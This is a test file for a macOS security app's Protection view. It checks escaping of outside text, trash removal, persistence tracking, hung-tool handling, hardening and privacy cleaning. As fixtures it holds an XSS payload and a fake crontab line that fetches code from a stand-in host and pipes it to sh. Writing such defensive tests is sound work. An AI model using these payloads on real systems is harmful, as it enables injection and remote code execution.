// The Protection view's cards over the real audits, with fake tools on PATH:
// outside text shown as text, Remove, the persistence marks, hung tools read
// as not checked, hardening, the privacy card's clean, and a card of
// thousands of rows.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { startApp } from './harness.mjs';
import { watchCalls, answerQuestion, textOf, eventually, exists } from './views-page.mjs';
import { toastShown } from './fda-page.mjs';
import { CLEAN, fail, routeAnswers, runScan, openProtection, card, imagesInView, savedReport } from './protection-page.mjs';

const IMG = '<img src=x onerror=alert(1)>';
const IMG_NO_SPACES = '<img/src=x/onerror=alert(1)>'; // for columns split at white space
const SUPPORT = 'Library/Application Support';
const EXT_ID = 'abcdefghijklmnopabcdefghijklmnop';

test('text from outside is shown as text on every card that shows it', async (t) => {
  const app = await startApp({
    sysroot: true,
    beforeLoad: (a) => {
      a.addTool('lsof', "printf 'COMMAND PID USER FD TYPE DEVICE SIZE/OFF NODE NAME\\n'\n" +
        `printf '%s 321 me 4u IPv4 0x1 0t0 TCP *:5900 (LISTEN)\\n' '${IMG_NO_SPACES}'`);
      a.addTool('crontab', `printf '%s\\n' '*/5 * * * * curl -s http://x.example/${IMG} | sh'`);
      fs.mkdirSync(path.join(a.sysroot, 'etc'), { recursive: true });
      fs.writeFileSync(path.join(a.sysroot, 'etc/hosts'), `127.0.0.1 localhost\n0.0.0.0 ${IMG}\n`);
      a.file(`Library/LaunchAgents/${IMG}.plist`, '<plist/>');
      a.dir(`${SUPPORT}/MacKeeper ${IMG}`);
      a.file(`${SUPPORT}/Google/Chrome/Default/Extensions/${EXT_ID}/1.0_0/manifest.json`,
        JSON.stringify({ name: IMG, permissions: ['nativeMessaging'] }));
      a.file(`Downloads/${IMG}.dmg`, 'dmg');
    },
  });
  t.after(() => app.close());
  const { page } = app;
  const dialogs = [];
  page.on('dialog', (d) => { dialogs.push(d.message()); d.dismiss().catch(() => {}); });
  await openProtection(page);
  await runScan(page);

  const shown = {
    network: IMG_NO_SPACES, hijacks: IMG, persistence: IMG, scripts: IMG, extensions: IMG, downloads: `${IMG}.dmg`,
    threats: `MacKeeper ${IMG}`,
  };
  for (const [id, text] of Object.entries(shown)) {
    assert.ok((await card(page, id)).body.includes(text), `${id} shows the text as it is`);
  }
  // Tooltips carry it too, as text.
  assert.ok(await page.$$eval('#prot-threats-body [title]', (l, x) => l.some((e) => e.title.includes(x)), IMG));
  assert.equal((await card(page, 'network')).badge, '1 exposed');
  assert.equal((await card(page, 'scripts')).badge, '1 to review');
  assert.equal(await imagesInView(page), 0);
  assert.deepEqual(dialogs, []);
  assert.deepEqual(app.pageErrors, []);
  assert.deepEqual(app.toolCalls('lsof').at(-1), ['-nP', '-iTCP', '-sTCP:LISTEN']);
});

test('Remove: a threat and an extension go to the Trash on yes; no moves nothing; a count of 0 keeps the row', async (t) => {
  const app = await startApp({
    sysroot: true,
    beforeLoad: (a) => {
      a.file(`${SUPPORT}/MacKeeper Helper/data.bin`, 'x'.repeat(2048));
      a.file(`${SUPPORT}/Genieo/app.js`, 'x');
      a.file(`${SUPPORT}/Google/Chrome/Default/Extensions/${EXT_ID}/2.1_0/manifest.json`,
        JSON.stringify({ name: 'Coupon Finder', permissions: ['proxy', 'tabs'] }));
    },
  });
  t.after(() => app.close());
  const { page, home } = app;
  const table = {};
  await routeAnswers(page, table);
  const calls = watchCalls(page);
  await openProtection(page);
  await runScan(page);
  assert.equal((await card(page, 'threats')).badge, '2 found');
  const helper = path.join(home, SUPPORT, 'MacKeeper Helper');
  const rowOf = (text) => `#prot-threats-body .prot-row:has-text("${text}")`;

  // No: nothing moves.
  await page.click(`${rowOf('MacKeeper')} .prot-remove`);
  assert.equal(await answerQuestion(page, false), `Move “MacKeeper” to the Trash?\n${helper}`);
  assert.deepEqual(calls.of('move_to_trash'), []);

  // Yes: moved, toast, row gone.
  await page.click(`${rowOf('MacKeeper')} .prot-remove`);
  await answerQuestion(page, true);
  assert.equal(await toastShown(page), 'success: Threat moved to Trash (reversible).');
  assert.deepEqual(calls.of('move_to_trash'), [{ paths: [helper] }]);
  assert.equal(exists(helper), false);
  assert.equal(exists(path.join(home, '.Trash/MacKeeper Helper/data.bin')), true);
  await page.waitForSelector(rowOf('MacKeeper'), { state: 'detached' });
  assert.equal((await card(page, 'threats')).badge, '2 found', 'the badge is not recomputed');

  // Nothing moved: the error toast, the button back.
  table.move_to_trash = 0;
  await page.click(`${rowOf('Genieo')} .prot-remove`);
  await answerQuestion(page, true);
  assert.equal(await toastShown(page), "error: Couldn't remove — it may be protected by the system.");
  await page.waitForSelector(`${rowOf('Genieo')} .prot-remove:not([disabled])`);
  assert.equal(await page.$eval(`${rowOf('Genieo')} .prot-remove`, (b) => b.textContent), 'Remove');
  assert.equal(await page.$eval(`${rowOf('Genieo')} .prot-remove`, (b) => b.disabled), false);
  delete table.move_to_trash;

  // The extension: its own question and toast; its folder goes to the Trash.
  const extDir = path.join(home, SUPPORT, 'Google/Chrome/Default/Extensions', EXT_ID);
  assert.match((await card(page, 'extensions')).body,
    /Coupon Finder\nhigh risk\nGoogle Chrome\nCan change proxy settings \/ reroute traffic · Reads your open tabs and their URLs/);
  await page.click('#prot-extensions-body .prot-remove');
  assert.equal(await answerQuestion(page, true),
    "Remove the extension “Coupon Finder”?\nIts files move to the Trash. Quit the browser first so it doesn't restore them.");
  assert.equal(await toastShown(page), 'success: Extension moved to Trash (reversible).');
  assert.equal(exists(extDir), false);
  assert.equal(exists(path.join(home, '.Trash', EXT_ID)), true);
  assert.deepEqual(app.pageErrors, []);
});

test('persistence: an unreadable snapshot counts as none, a later item is marked new, then no longer', async (t) => {
  const app = await startApp({
    sysroot: true,
    beforeLoad: async (a) => {
      a.file('Library/LaunchAgents/com.example.sync.plist', '<plist/>');
      // plutil's answer for a key that is not there: no program.
      a.addTool('plutil', "echo 'Could not extract value, error: No value at that key path or invalid key path' >&2\nexit 1");
      await a.context.addInitScript(() => {
        if (!sessionStorage.getItem('kb-seeded')) {
          sessionStorage.setItem('kb-seeded', '1');
          localStorage.setItem('keelbrix.persistSnapshot', '{not json');
        }
      });
    },
  });
  t.after(() => app.close());
  const { page } = app;
  await openProtection(page);
  const snapshot = () => page.evaluate(() => JSON.parse(localStorage.getItem('keelbrix.persistSnapshot')));

  await runScan(page);
  assert.deepEqual(await card(page, 'persistence'), {
    badge: '1 item(s)', kind: 'neutral',
    body: `com.example.sync\nno target\nUser LaunchAgent · ${path.join(app.home, 'Library/LaunchAgents/com.example.sync.plist')}\nReveal`,
  });
  assert.deepEqual(await snapshot(), ['User LaunchAgent|com.example.sync']);

  app.file('Library/LaunchAgents/com.adware.updater.plist', '<plist/>');
  await runScan(page);
  const second = await card(page, 'persistence');
  assert.deepEqual([second.badge, second.kind], ['1 new', 'warn']);
  assert.deepEqual(await page.$$eval('#prot-persistence-body .prot-row', (rows) => rows.map((r) =>
    [r.querySelector('b').textContent, r.textContent.includes('new since last scan')])),
  [['com.adware.updater', true], ['com.example.sync', false]]);

  await runScan(page);
  assert.equal((await card(page, 'persistence')).badge, '2 item(s)');
  assert.equal(await page.$$eval('#prot-persistence-body .prot-pill', (l) => l.filter((p) => p.textContent === 'new since last scan').length), 0);

  // Reveal shows the property list the row was drawn from.
  const calls = watchCalls(page);
  await page.click('#prot-persistence-body .prot-row:has-text("com.adware.updater") .prot-reveal');
  await eventually(() => calls.of('reveal_path').length === 1);
  assert.deepEqual(calls.of('reveal_path'), [{ path: path.join(app.home, 'Library/LaunchAgents/com.adware.updater.plist') }]);
  assert.deepEqual(app.pageErrors, []);
});

test('hung tools: the list cards read not checked or the error, never a clean verdict or a ✓', async (t) => {
  const sleep = (process.env.PATH || '/usr/bin:/bin').split(':').map((d) => path.join(d, 'sleep')).find((p) => fs.existsSync(p));
  const app = await startApp({
    sysroot: true,
    env: { KB_TEST_STANDARD_MS: '500' },
    beforeLoad: (a) => {
      for (const tool of ['plutil', 'codesign', 'xattr', 'crontab', 'systemextensionsctl', 'lsof']) a.addTool(tool, `${sleep} 100000`);
      a.file('Library/LaunchAgents/com.example.updater.plist', '<plist/>');
      for (const name of ['Genieo.app', 'Editor.app']) {
        fs.mkdirSync(path.join(a.sysroot, 'Applications', name, 'Contents'), { recursive: true });
      }
      a.file('Downloads/b.zip', 'zip');
    },
  });
  t.after(() => app.close());
  const { page } = app;
  await openProtection(page);
  await runScan(page);

  const badge = (id) => page.$eval(`#prot-${id}-badge`, (b) => [b.textContent, [...b.classList].filter((c) => c !== 'prot-badge')]);
  const pills = (id) => page.$$eval(`#prot-${id}-body .prot-pill.unchecked`, (l) => l.map((p) => p.textContent));
  assert.deepEqual(await badge('persistence'), ['1 not checked', ['unchecked']]);
  assert.deepEqual(await pills('persistence'), ['not checked']);
  assert.deepEqual(await badge('scripts'), ['1 not checked', ['unchecked']]);
  assert.match((await card(page, 'scripts')).body, /crontab\nnot checked\nCouldn't check — crontab did not answer (within 0\.5 s|earlier in this scan)\./);
  assert.deepEqual(await badge('appsafety'), ['2 not checked', ['unchecked']]);
  assert.deepEqual(await pills('appsafety'), ['not checked', 'not checked']);
  assert.match((await card(page, 'appsafety')).body, /^2 app\(s\) could not be checked:\n🔏\nEditor\nnot checked\nCouldn't check — codesign did not answer/);
  assert.deepEqual(await badge('downloads'), ['1 not checked', ['unchecked']]);
  assert.match((await card(page, 'downloads')).body, /b\.zip\nnot checked\nCouldn't check — xattr did not answer (within 0\.5 s|earlier in this scan)\./);
  // The adware app is found by its name; its signature is not vouched for.
  assert.deepEqual(await badge('threats'), ['1 found', ['bad']]);
  assert.deepEqual(await pills('threats'), ['signature not checked']);
  // A listing that rests on one tool's answer fails with why.
  assert.deepEqual(await card(page, 'sysext'),
    { badge: 'Not checked', kind: 'unchecked', body: "Couldn't check — systemextensionsctl did not answer within 0.5 s." });
  const network = await card(page, 'network');
  assert.deepEqual([network.badge, network.kind], ['Not checked', 'unchecked']);
  assert.match(network.body, /^Couldn't check — lsof did not answer (within 0\.5 s|earlier in this scan)\.$/);

  for (const id of ['threats', 'persistence', 'scripts', 'appsafety', 'sysext', 'network', 'downloads']) {
    const c = await card(page, id);
    assert.ok(!['None', 'Clean', 'All good', 'All trusted', '0'].includes(c.badge), `${id}: ${c.badge}`);
    assert.ok(!c.body.includes('✓'), `${id}: ${c.body}`);
  }
  assert.deepEqual(app.pageErrors, []);
});

test('Harden: a cancelled prompt is an information toast and keeps the button; success re-checks the card', async (t) => {
  const app = await startApp({
    sysroot: true,
    beforeLoad: (a) => {
      const ok = path.join(a.toolsDir, 'osascript.ok');
      a.addTool('osascript', `if [ -f '${ok}' ]; then exit 0; fi\necho '0:1: execution error: User canceled. (-128)' >&2\nexit 1`);
      // Every setting answers off (a key defaults does not know is at its default).
      a.addTool('fdesetup', 'echo "FileVault is Off."');
      a.addTool('spctl', 'echo "assessments disabled"; exit 1');
      a.addTool('csrutil', 'echo "System Integrity Protection status: disabled."');
      a.addTool('defaults', 'echo "The domain/default pair of ($2, $3) does not exist" >&2; exit 1');
    },
  });
  t.after(() => app.close());
  const { page } = app;
  const calls = watchCalls(page);
  await openProtection(page);
  await runScan(page);
  // All six settings read off, three of them can be turned on.
  assert.equal((await card(page, 'security')).badge, '6 to fix');
  assert.equal(await textOf(page, '#prot-security-body .prot-harden-all b'), 'Keelbrix can turn on 3 of these for you.');
  const harden = '#prot-security-body .prot-harden[data-all]';

  await page.dblclick(harden);
  assert.equal(await toastShown(page), 'info: Cancelled — nothing was changed.');
  assert.equal(await textOf(page, harden, '🛡 Harden my Mac'), '🛡 Harden my Mac');
  assert.equal(await page.$eval(harden, (b) => b.disabled), false);
  assert.deepEqual(calls.of('harden'), [{ keys: ['firewall', 'gatekeeper', 'updates'] }], 'one call for a double press');
  // The dashboard asks Finder and System Events through osascript as well.
  const script = app.toolCalls('osascript').find((c) => /^do shell script/.test(c[1]));
  assert.equal(script[0], '-e');
  assert.match(script[1], /^do shell script ".*spctl --master-enable.*" with administrator privileges$/);

  fs.writeFileSync(path.join(app.toolsDir, 'osascript.ok'), '');
  const checks = calls.of('security_checkup').length;
  await page.click('#prot-security-body .prot-row:has-text("Gatekeeper") .prot-harden');
  assert.equal(await toastShown(page), 'success: Applied 1 security fix. Re-scanning to confirm…');
  await eventually(() => calls.of('security_checkup').length === checks + 1);
  assert.deepEqual(calls.of('harden').at(-1), { keys: ['gatekeeper'] });
  // Redrawn from the new answer (the fake tools still read off).
  await page.waitForSelector(`${harden}:not([disabled])`);
  assert.equal(await textOf(page, harden), '🛡 Harden my Mac');

  // Applied, but the re-check fails: the card stays, its button usable again.
  await routeAnswers(page, { security_checkup: fail('The checkup could not run.') });
  const updates = '#prot-security-body .prot-row:has-text("Automatic update checks") .prot-harden';
  await page.click(updates);
  assert.equal(await toastShown(page), 'success: Applied 1 security fix. Re-scanning to confirm…');
  await page.waitForSelector(`${updates}:not([disabled])`);
  assert.equal(await page.$eval(updates, (b) => b.textContent), 'Turn on for me');
  assert.deepEqual(app.pageErrors, []);
});

test('privacy card: nothing ticked does nothing, no deletes nothing, yes deletes and scans again', async (t) => {
  const app = await startApp({
    sysroot: true,
    beforeLoad: async (a) => {
      a.file('Library/Caches/Google/Chrome/Default/Cache/data_1', 'c'.repeat(4096));
      a.file('Library/Caches/Firefox/Profiles/cache2/entry', 'f'.repeat(2048));
      await a.context.clock.install(); // runs as the real clock until paused
    },
  });
  t.after(() => app.close());
  const { page, home } = app;
  const calls = watchCalls(page);
  await openProtection(page);
  await runScan(page);
  const privacy = await card(page, 'privacy');
  assert.equal(privacy.kind, 'warn');
  assert.deepEqual(await page.$$eval('#prot-privacy-body .prot-priv-chk', (l) => l.map((b) => [b.dataset.key, b.checked])),
    [['chrome', true], ['firefox', true]]);

  for (const key of ['chrome', 'firefox']) await page.click(`#prot-privacy-body .prot-priv-chk[data-key="${key}"]`);
  // With the page clock held, the click's work and every timer it sets
  // within a second have run once runFor returns: a question would be open.
  await page.clock.pauseAt(await page.evaluate(() => Date.now() + 1000));
  await page.click('#prot-privacy-body .prot-priv-clean');
  await page.clock.runFor(1000);
  assert.equal(await page.$eval('#question-overlay', (o) => o.hidden), true);
  await page.clock.resume();

  await page.click('#prot-privacy-body .prot-priv-chk[data-key="chrome"]');
  await page.click('#prot-privacy-body .prot-priv-clean');
  assert.equal(await answerQuestion(page, false),
    'Permanently clear 1 browser trace location(s)?\n\nRemoved for good (not just moved to Trash — that would leave ' +
    'the traces recoverable). Your browsers rebuild these caches automatically.');
  assert.deepEqual(calls.of('delete_paths'), []);

  const scans = calls.of('scan_privacy').length;
  await page.click('#prot-privacy-body .prot-priv-clean');
  await answerQuestion(page, true);
  assert.equal(await toastShown(page), 'success: Cleared 1 location(s) · freed 4.0 KB.');
  assert.deepEqual(calls.of('delete_paths'), [{ paths: [path.join(home, 'Library/Caches/Google/Chrome')] }]);
  assert.equal(exists(path.join(home, 'Library/Caches/Google/Chrome')), false);
  assert.equal(exists(path.join(home, 'Library/Caches/Firefox/Profiles/cache2/entry')), true);
  await eventually(() => calls.of('scan_privacy').length === scans + 1);
  await page.waitForFunction(() => document.querySelectorAll('#prot-privacy-body .prot-priv-chk').length === 1);
  assert.equal(await page.evaluate(() => localStorage.getItem('keelbrix.totalFreed')), '4096');
  assert.deepEqual(await eventually(() => calls.of('record_cleanup').length && calls.of('record_cleanup')), [{ bytes: 4096 }]);
  assert.deepEqual(app.pageErrors, []);
});

test('3,000 launch items: few rows in the page, the last reached in the card and revealed, the fade while more follow, all in the report', async (t) => {
  const app = await startApp({ sysroot: true });
  t.after(() => app.close());
  const { page } = app;
  app.addTool('open');
  const desktop = app.dir('Desktop');
  const N = 3000;
  const items = Array.from({ length: N }, (_, i) => ({
    name: `com.example.item${i}`, path: `/Library/LaunchAgents/com.example.item${i}.plist`, location: 'Global LaunchAgent',
    signing: i === N - 1 ? 'unknown' : 'ok', program: `/opt/example/item${i}`, suspicious: false,
  }));
  await routeAnswers(page, { ...CLEAN, persistence_audit: items });
  const calls = watchCalls(page);
  await openProtection(page);
  await runScan(page);
  assert.equal((await card(page, 'persistence')).badge, `${N} item(s)`);

  // The card's body scrolled to a fraction of its height, after two frames:
  // the rows in the page, the last row's text when it is in, and whether a
  // row reaches into the body's faded bottom edge (28 px, less a pixel of
  // rounding).
  const scrollCard = (f) => page.$eval('#prot-persistence-body', async (body, [at, n]) => {
    body.scrollTop = (body.scrollHeight - body.clientHeight) * at;
    await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));
    const edge = body.getBoundingClientRect().bottom;
    const rows = [...body.querySelectorAll('.prot-row')];
    return {
      rows: rows.length,
      faded: rows.some((r) => { const b = r.getBoundingClientRect(); return b.bottom > edge - 27 && b.top < edge; }),
      last: body.querySelector(`.prot-row[aria-posinset="${n}"]`)?.innerText ?? null,
      end: body.scrollTop + body.clientHeight >= body.scrollHeight - 1,
    };
  }, [f, N]);
  const FEW = 200;
  const start = await scrollCard(0);
  assert.ok(start.rows > 0 && start.rows < FEW, `${start.rows} rows at the start`);
  assert.equal(start.faded, true, 'a row cut at the bottom fades while more follow');
  // Rows measured on the way may move the end: scroll on until it holds.
  let end = await scrollCard(1);
  for (let k = 0; k < 10 && !(end.end && end.last); k++) end = await scrollCard(1);
  assert.ok(end.rows > 0 && end.rows < FEW, `${end.rows} rows at the end`);
  assert.equal(end.last, `com.example.item${N - 1}\nunverified\nGlobal LaunchAgent · /opt/example/item${N - 1}\nReveal`);
  assert.equal(end.faded, false, 'at the end the fade lies over the padding alone');

  await page.click(`#prot-persistence-body .prot-row[aria-posinset="${N}"] .prot-reveal`);
  await eventually(() => calls.of('reveal_path').length === 1);
  assert.deepEqual(calls.of('reveal_path'), [{ path: `/Library/LaunchAgents/com.example.item${N - 1}.plist` }]);

  // The report holds every row, not only those in the page.
  await page.click('#prot-export');
  const html = await savedReport(desktop);
  const persistence = html.split('<section>').find((sec) => sec.includes('Startup &amp; Persistence'));
  assert.equal(persistence.match(/com\.example\.item\d+\n/g).length, N);
  // The findings only: no button's label.
  assert.match(persistence, /<pre>com\.example\.item0\nsigned\nGlobal LaunchAgent · \/opt\/example\/item0\ncom\.example\.item1\n/);
  assert.match(persistence, new RegExp(`\\ncom\\.example\\.item${N - 1}\\nunverified\\nGlobal LaunchAgent · /opt/example/item${N - 1}</pre>`));
  assert.doesNotMatch(html, /Reveal|Remove|Open Settings|Why is it safe to erase\?|Clean selected|Harden my Mac/);
  assert.deepEqual(app.pageErrors, []);
});
